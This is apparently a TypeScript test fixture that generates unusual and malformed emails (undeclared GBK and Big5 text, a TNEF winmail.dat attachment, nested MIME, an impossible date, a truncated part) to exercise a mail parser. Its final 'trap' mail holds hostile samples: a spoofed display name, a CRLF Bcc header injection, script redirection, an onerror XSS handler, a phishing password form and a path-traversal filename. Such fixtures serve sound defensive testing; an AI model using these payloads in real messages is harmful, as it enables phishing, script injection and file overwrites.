// Mails as the world really sends them: each breaks a rule that programs like to rely on.

/** The bytes of a text in one of the older character sets, which Node only reads. */
type Charset = 'gbk' | 'big5' | 'euc-jp' | 'shift_jis'

export function encodeText(text: string, charset: Charset): Buffer {
  const codes = codeTable(charset)
  return Buffer.concat([...text].map((character) => codes.get(character) ?? Buffer.from(character)))
}

const tables = new Map<string, Map<string, Buffer>>()

function codeTable(charset: string) {
  const known = tables.get(charset)
  if (known) return known
  const table = new Map<string, Buffer>()
  const decoder = new TextDecoder(charset)
  for (let first = charset === 'shift_jis' ? 0x81 : 0xa1; first <= 0xfe; first++) {
    for (let second = 0x40; second <= 0xfe; second++) {
      const code = Buffer.of(first, second)
      const character = decoder.decode(code)
      if (character.length === 1 && !table.has(character)) table.set(character, code)
    }
  }
  tables.set(charset, table)
  return table
}

const lines = (...parts: string[]) => parts.join('\r\n')
const utf8 = (text: string) => Buffer.from(text, 'utf8')

/** A file wrapped up the way an office program does it for its own kind. */
function wrapAsWinmail(name: string, content: Buffer): Buffer {
  const attribute = (level: number, id: number, data: Buffer) => {
    const head = Buffer.alloc(9)
    head.writeUInt8(level, 0)
    head.writeUInt32LE(id, 1)
    head.writeUInt32LE(data.length, 5)
    const sum = Buffer.alloc(2)
    sum.writeUInt16LE(data.reduce((total, byte) => (total + byte) & 0xffff, 0))
    return Buffer.concat([head, data, sum])
  }
  return Buffer.concat([
    Buffer.from('789f3e220100', 'hex'),
    attribute(1, 0x00089006, Buffer.from('00000100', 'hex')),
    attribute(2, 0x00069002, Buffer.alloc(14)),
    attribute(2, 0x00018010, Buffer.concat([encodeText(name, 'gbk'), Buffer.of(0)])),
    attribute(2, 0x0006800f, content),
  ])
}

export const oddMails: Record<string, (to: string) => Buffer> = {
  'Chinese without a word about its character set': (to) =>
    encodeText(
      lines(
        'From: 王建平 <old.program@ruifeng-yongkang.example.com>',
        `To: ${to}`,
        'Subject: 关于不锈钢汤锅涨价的通知',
        'Date: Mon, 16 Mar 2026 10:20:30 +0800',
        '',
        '各位客户：因原材料价格上涨，自下月起所有汤锅价格上调百分之五。请谅解！',
        '',
      ),
      'gbk',
    ),

  'traditional Chinese without a word about its character set': (to) =>
    encodeText(
      lines(
        'From: 陳小姐 <chen@taipei-home.example.com>',
        `To: ${to}`,
        'Subject: 詢問園藝手套的價格',
        'Date: Tue, 17 Mar 2026 09:00:00 +0800',
        'Content-Type: text/plain',
        '',
        '您好，請報價園藝手套五千雙，謝謝您的協助。我們希望下個月收到樣品。',
        '',
      ),
      'big5',
    ),

  'a file in winmail.dat': (to) => {
    const file = wrapAsWinmail('装箱单.txt', encodeText('共 120 箱，毛重 1,860 公斤', 'gbk'))
    return utf8(
      lines(
        'From: Carla Moreau <carla@office.example.com>',
        `To: ${to}`,
        'Subject: Packing list',
        'Date: Wed, 18 Mar 2026 08:00:00 +0100',
        'MIME-Version: 1.0',
        'Content-Type: multipart/mixed; boundary="b"',
        '',
        '--b',
        'Content-Type: text/plain; charset=utf-8',
        '',
        'Please see the packing list.',
        '--b',
        'Content-Type: application/ms-tnef; name="winmail.dat"',
        'Content-Transfer-Encoding: base64',
        '',
        file.toString('base64'),
        '--b--',
        '',
      ),
    )
  },

  'parts in parts, and a mail within the mail': (to) =>
    utf8(
      lines(
        'From: Lukas Becker <lukas@garten.example.com>',
        `To: ${to}`,
        'Subject: Fwd: Reklamation',
        'Date: Thu, 19 Mar 2026 15:00:00 +0100',
        'Content-Type: multipart/mixed; boundary=a',
        '',
        '--a',
        'Content-Type: multipart/related; boundary=b',
        '',
        '--b',
        'Content-Type: multipart/alternative; boundary=c',
        '',
        '--c',
        'Content-Type: text/plain; charset=iso-8859-1',
        'Content-Transfer-Encoding: quoted-printable',
        '',
        'Bitte pr=FCfen.',
        '--c',
        'Content-Type: text/html; charset=iso-8859-1',
        'Content-Transfer-Encoding: quoted-printable',
        '',
        '<p>Bitte <b>pr=FCfen</b>. <img src=3D"cid:dot"></p>',
        '--c--',
        '--b',
        'Content-Type: image/gif; name=dot.gif',
        'Content-ID: <dot>',
        'Content-Transfer-Encoding: base64',
        '',
        'R0lGODlhAQABAIAAAP8AAAAAACwAAAAAAQABAAACAkQBADs=',
        '--b--',
        '--a',
        'Content-Type: message/rfc822; name="Reklamation.eml"',
        'Content-Disposition: attachment; filename="Reklamation.eml"',
        '',
        'From: kunde@laden.example.com',
        'Subject: Reklamation',
        '',
        'Der Griff ist lose.',
        '--a--',
        '',
      ),
    ),

  'two hundred recipients and an impossible date': (to) =>
    utf8(
      lines(
        'From: "Fair Office" <news@fair.example.com>',
        `To: ${[to, ...Array.from({ length: 199 }, (_, i) => `"Visitor, No. ${i}" <visitor${i}@fair.example.com>`)].join(',\r\n ')}`,
        'Subject: Opening hours',
        'Date: Mon, 45 Foo 20266 99:99:99 +9999',
        'Content-Type: text/plain; charset=utf-8',
        '',
        'The halls open at 9:30.',
        '',
      ),
    ),

  'half a part': (to) =>
    utf8(
      lines(
        'From: Omar Haddad <omar@souk.example.com>',
        `To: ${to}`,
        'Subject: Photos from the shop',
        'Date: Fri, 20 Mar 2026 11:00:00 +0200',
        'Content-Type: multipart/mixed; boundary="cut"',
        '',
        '--cut',
        'Content-Type: text/plain; charset=utf-8',
        '',
        'The connection is bad here, I hope the pictures arrive.',
        '--cut',
        'Content-Type: image/jpeg; name="shop.jpg"',
        'Content-Transfer-Encoding: base64',
        '',
        '/9j/4AAQSkZJRgABAQEAYABgAAD/2wBDAAgGBgcGBQgHBwcJCQgKDBQNDAsLDBkSEw8UHRofH',
      ),
    ),

  'a trap': (to) =>
    utf8(
      lines(
        `From: "Jenny Shen <demo@example.com>" <invoice@trap.example.com>`,
        `To: ${to}`,
        'Subject: =?utf-8?Q?Invoice=0D=0ABcc:_all@example.com?=',
        'Date: Fri, 20 Mar 2026 12:00:00 +0000',
        'Content-Type: multipart/mixed; boundary="t"',
        '',
        '--t',
        'Content-Type: text/html; charset=utf-8',
        '',
        '<script>top.location="https://trap.example.com"</script>',
        '<img src="https://trap.example.com/seen.gif" onerror="alert(1)">',
        '<form action="https://trap.example.com"><input name="password"><button>Sign in again</button></form>',
        '--t',
        'Content-Type: application/pdf',
        'Content-Disposition: attachment; filename="../../../invoice.pdf"',
        '',
        'no document at all',
        '--t--',
        '',
      ),
    ),
}
